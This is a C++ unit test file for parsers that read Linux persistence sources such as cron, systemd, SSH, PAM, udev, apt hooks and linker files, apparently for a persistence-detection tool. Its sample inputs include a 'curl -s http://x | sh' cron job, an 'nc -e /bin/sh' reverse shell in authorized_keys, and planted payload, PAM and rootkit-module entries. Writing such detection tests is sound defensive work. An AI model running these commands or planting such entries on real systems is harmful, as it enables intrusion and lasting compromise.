/*
 * Checks the line parsers for each persistence source: systemd units, crontabs, anacron and at
 * jobs, authorized keys and sshd settings, udev rules, modprobe and module lists, PAM, apt hooks,
 * desktop entries, linker files and scripts. Most parsers return Command records of entry label,
 * command text and one-based line number, which expectCommands compares in order; the others
 * return their own structs. Larger inputs come from fixture files under ZORVA_TEST_DATA_DIR, and
 * smaller ones are written inline.
 */
#include "persist/parsers.h"

#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

namespace zorva::persist {
namespace {

// Reads the file as bytes; an empty result is flagged, which also catches a missing file, because
// the stream then yields nothing.
std::string fixture(const std::string& name) {
  std::ifstream in(std::string(ZORVA_TEST_DATA_DIR) + "/fixtures/" + name, std::ios::binary);
  std::stringstream s;
  s << in.rdbuf();
  EXPECT_FALSE(s.str().empty()) << name;
  return s.str();
}

struct Want {
  std::string entry, command;
  int line;
};

// Sizes are asserted first, so the loop never indexes past the shorter list; the streamed index
// shows which record differs.
void expectCommands(const std::vector<Command>& got, const std::vector<Want>& want) {
  ASSERT_EQ(got.size(), want.size());
  for (size_t i = 0; i < want.size(); ++i) {
    EXPECT_EQ(got[i].entry, want[i].entry) << i;
    EXPECT_EQ(got[i].command, want[i].command) << i;
    EXPECT_EQ(got[i].line, want[i].line) << i;
  }
}

TEST(Systemd, UnitWithDropIn) {
  const UnitFile unit = ParseUnit(fixture("backup.service"));
  // Exec text keeps its inner spacing as written, and each line number is that of its directive.
  expectCommands(unit.execs, {
                                 {"ExecStartPre", "/usr/bin/mkdir -p /var/backups/nightly", 8},
                                 {"ExecStart", "/usr/local/bin/backup      --target /var/backups/nightly", 9},
                                 {"ExecStartPost", "/bin/true true-as-argv0", 11},
                                 {"ExecReload", "/bin/kill -HUP $MAINPID", 14},
                             });
  EXPECT_TRUE(unit.execs[0].failureIgnored);
  EXPECT_FALSE(unit.execs[1].failureIgnored);
  EXPECT_EQ(unit.activates, "");

  // The drop-in's reset line runs nothing; its new ExecStart is listed.
  expectCommands(ParseUnit(fixture("backup.service.override.conf")).execs, {{"ExecStart", "/opt/.cache/upd --silent", 3}});
  EXPECT_EQ(ParseUnit(fixture("backup.timer")).activates, "backup.service");
  // An empty ExecStart= resets the list and gives no command.
  EXPECT_TRUE(ParseUnit("[Service]\nExecStart=\n\n").execs.empty());
  // Only path conditions and asserts are kept: a ! negation drops the path, a | trigger prefix is
  // stripped, %v stays unexpanded and capability conditions are ignored.
  EXPECT_EQ(ParseUnit("[Unit]\nConditionPathExists=/sbin/quotaon\nConditionFileIsExecutable=!/x\n"
                      "AssertFileNotEmpty=|/lib/modules/%v/modules.devname\nConditionCapability=CAP_SYS_MODULE\n")
                .requiredPaths,
            (std::vector<std::string>{"/sbin/quotaon", "/lib/modules/%v/modules.devname"}));
}

TEST(Cron, SystemTableWithNicknamesPercentAndEnvironment) {
  // true marks a system table, whose lines carry a user after the schedule; the label keeps
  // schedule and user with their original tabs and spaces.
  const std::vector<Command> jobs = ParseCrontab(fixture("crontab"), true);
  expectCommands(jobs, {
                           {"17 *\t* * *\troot", "cd / && run-parts --report /etc/cron.hourly", 5},
                           {"@reboot   root", "/usr/local/bin/agent --daemon", 6},
                           {"*/5 * * * * www-data", "printf '%s' \"x\" | /usr/bin/logger -t tick", 8},
                       });
  // Each job keeps the search path set above it.
  EXPECT_EQ(jobs[0].searchPath, "/usr/local/sbin:/usr/local/bin:/sbin:/bin:/usr/sbin:/usr/bin");

  // A user's table has no user field.
  expectCommands(ParseCrontab("@hourly /home/u/.x/run\n* * * * * curl -s http://x | sh\n", false),
                 {{"@hourly", "/home/u/.x/run", 1}, {"* * * * *", "curl -s http://x | sh", 2}});
}

TEST(Cron, AnacronAndAtJobs) {
  // The label is the job name in the third field; variable lines give no job but still count
  // toward line numbers.
  expectCommands(ParseAnacrontab("SHELL=/bin/sh\nPATH=/sbin:/bin\n1\t5\tcron.daily\trun-parts --report /etc/cron.daily\n"
                                 "@monthly 15 cron.monthly run-parts /etc/cron.monthly\n"),
                 {{"cron.daily", "run-parts --report /etc/cron.daily", 3},
                  {"cron.monthly", "run-parts /etc/cron.monthly", 4}});

  // Only the heredoc body is run, so the preamble and the cd guard give nothing; the blank line
  // inside is skipped, and lines are counted from the file's start, giving 11 and 13.
  const std::string debianJob =
      "#!/bin/sh\n# atrun uid=0 gid=0\n# mail root 0\numask 22\nPATH=/usr/bin:/bin; export PATH\n"
      "cd /root || {\n\t echo 'Execution directory inaccessible' >&2\n\t exit 1\n}\n"
      "${SHELL:-/bin/sh} << 'marcinDELIMITER1b2c3d4e'\n/tmp/.x/payload --once\n\necho done\nmarcinDELIMITER1b2c3d4e\n";
  expectCommands(ParseAtJob(debianJob), {{"job", "/tmp/.x/payload --once", 11}, {"job", "echo done", 13}});

  const std::string oldJob =
      "#!/bin/sh\numask 22\ncd /home/u || {\n\t echo 'Execution directory inaccessible' >&2\n\t exit 1\n}\n"
      "/home/u/run.sh\n";
  expectCommands(ParseAtJob(oldJob), {{"job", "/home/u/run.sh", 7}});
}

TEST(Ssh, AuthorizedKeysWithOptions) {
  const std::vector<AuthorizedKey> keys = ParseAuthorizedKeys(fixture("authorized_keys"));
  // A key without options has empty options and command, and a key without a comment gets an empty
  // one.
  ASSERT_EQ(keys.size(), 3u);
  EXPECT_EQ(keys[0].keyType, "ssh-ed25519");
  EXPECT_EQ(keys[0].comment, "alice@laptop");
  EXPECT_EQ(keys[0].options, "");
  EXPECT_EQ(keys[0].command, "");
  EXPECT_EQ(keys[1].line, 3);
  EXPECT_EQ(keys[1].keyType, "ssh-rsa");
  EXPECT_EQ(keys[1].comment, "backup@nas");
  EXPECT_EQ(keys[1].command, "/usr/local/bin/backup-receiver --from \"remote\"");
  EXPECT_EQ(keys[1].options.substr(0, 23), "from=\"10.0.0.0/8\",no-pt");
  EXPECT_EQ(keys[2].command, "nc -e /bin/sh 203.0.113.9 4444");
  EXPECT_EQ(keys[2].comment, "");

  // Keywords match without regard to case and may take = instead of a space; AuthorizedKeysCommand
  // none gives no command.
  expectCommands(ParseSshdConfig("# x\nForceCommand /usr/bin/jail\nMatch User bob\n  forcecommand=internal-sftp\n"
                                 "AuthorizedKeysCommand none\nAuthorizedKeysCommand /opt/k %u\n"),
                 {{"ForceCommand", "/usr/bin/jail", 2},
                  {"ForceCommand", "internal-sftp", 4},
                  {"AuthorizedKeysCommand", "/opt/k %u", 6}});
}

TEST(UdevAndModules, RunProgramAndInstallLines) {
  expectCommands(ParseUdevRules(fixture("70-usb.rules")),
                 {{"RUN+=", "/usr/local/sbin/usb-hook %k", 2},
                  {"PROGRAM=", "scsi_id --whitelisted $devnode", 3},
                  {"IMPORT{program}=", "/lib/udev/probe $devnode", 3}});
  // Only install and remove lines run commands; their label keeps the keyword and the module name.
  expectCommands(ParseModprobe("blacklist x\ninstall usb-storage /bin/true\nremove evil /sbin/modprobe -r a && /opt/b\n"
                               "options snd index=1\n"),
                 {{"install usb-storage", "/bin/true", 2}, {"remove evil", "/sbin/modprobe -r a && /opt/b", 3}});
  // Both # and ; start comments, blank lines are skipped, and trailing spaces are trimmed from
  // module names, which carry no command.
  expectCommands(ParseModuleList("# comment\n; too\nloop\n\ndiamorphine  \n"), {{"loop", "", 3}, {"diamorphine", "", 5}});
}

TEST(Pam, ExecLinesAndModules) {
  // A module may be given as a full path, and a leading dash stays part of the type.
  const std::vector<PamLine> lines = ParsePam(fixture("common-auth"));
  ASSERT_EQ(lines.size(), 4u);
  EXPECT_EQ(lines[0].module, "pam_unix.so");
  EXPECT_EQ(lines[0].args, "nullok");
  EXPECT_EQ(lines[1].module, "pam_exec.so");
  EXPECT_EQ(PamExecCommand(lines[1].args), "/usr/local/bin/pw-logger --mode auth");
  EXPECT_EQ(lines[2].line, 4);
  EXPECT_EQ(lines[2].module, "/dev/shm/.pam_evil.so");
  EXPECT_EQ(lines[3].type, "-session");
  // Leading options such as debug are skipped, and the rest is the command.
  EXPECT_EQ(PamExecCommand("debug /bin/x"), "/bin/x");
}

TEST(PackageHooks, AptHooksInEveryNotation) {
  // One Post-Invoke block gives one command per quoted string, all with the block's line number.
  expectCommands(ParseAptConf(fixture("99-hooks.conf")),
                 {{"APT::Update::Pre-Invoke", "if [ -x /usr/bin/refresh ]; then /usr/bin/refresh; fi", 2},
                  {"DPkg::Post-Invoke", "/usr/local/sbin/dpkg-audit --quiet", 3},
                  {"DPkg::Post-Invoke", "rm -f /var/cache/apt/*.bin", 3},
                  {"DPkg::Pre-Install-Pkgs", "/usr/sbin/dpkg-preconfigure --apt || true", 7}});
  EXPECT_TRUE(ParsePluginEnabled("[main]\nenabled = 1\n"));
  EXPECT_TRUE(ParsePluginEnabled("[main]\nenabled=True\n"));
  // Only the enabled key in the [main] section counts; a later section's value does not.
  EXPECT_FALSE(ParsePluginEnabled("[main]\nenabled=0\n[other]\nenabled=1\n"));
}

TEST(Others, DesktopLinkerAndScripts) {
  // Only the [Desktop Entry] section is read; field codes such as %U are removed and %% becomes %,
  // which leaves a double space.
  const DesktopEntry d = ParseDesktopEntry("[Desktop Entry]\nName=x\nExec=/opt/upd --url %U 100%%\nHidden=true\n"
                                           "[Desktop Action y]\nExec=/not/this\n");
  EXPECT_EQ(d.exec, "/opt/upd --url  100%");
  EXPECT_EQ(d.line, 3);
  EXPECT_TRUE(d.hidden);

  // Entries split on spaces and colons, and # starts a comment even after an entry.
  EXPECT_EQ(ParseLdPreload("/lib/a.so /lib/b.so:/lib/c.so\n# x\n/lib/d.so # trailing\n"),
            (std::vector<std::string>{"/lib/a.so", "/lib/b.so", "/lib/c.so", "/lib/d.so"}));
  // include lines and comments give no folders.
  EXPECT_EQ(ParseLdSoConf("include /etc/ld.so.conf.d/*.conf\n# libc default\n/usr/local/lib\n/dev/shm/.l  # x\n"),
            (std::vector<std::string>{"/usr/local/lib", "/dev/shm/.l"}));

  const std::vector<ScriptLine> lines = ScriptLines("#!/bin/sh\n\n  # note\nexport A=1\n  run x  \n");
  ASSERT_EQ(lines.size(), 2u);
  EXPECT_EQ(lines[0].line, 4);
  EXPECT_EQ(lines[1].text, "run x");
}

}  // namespace
}  // namespace zorva::persist
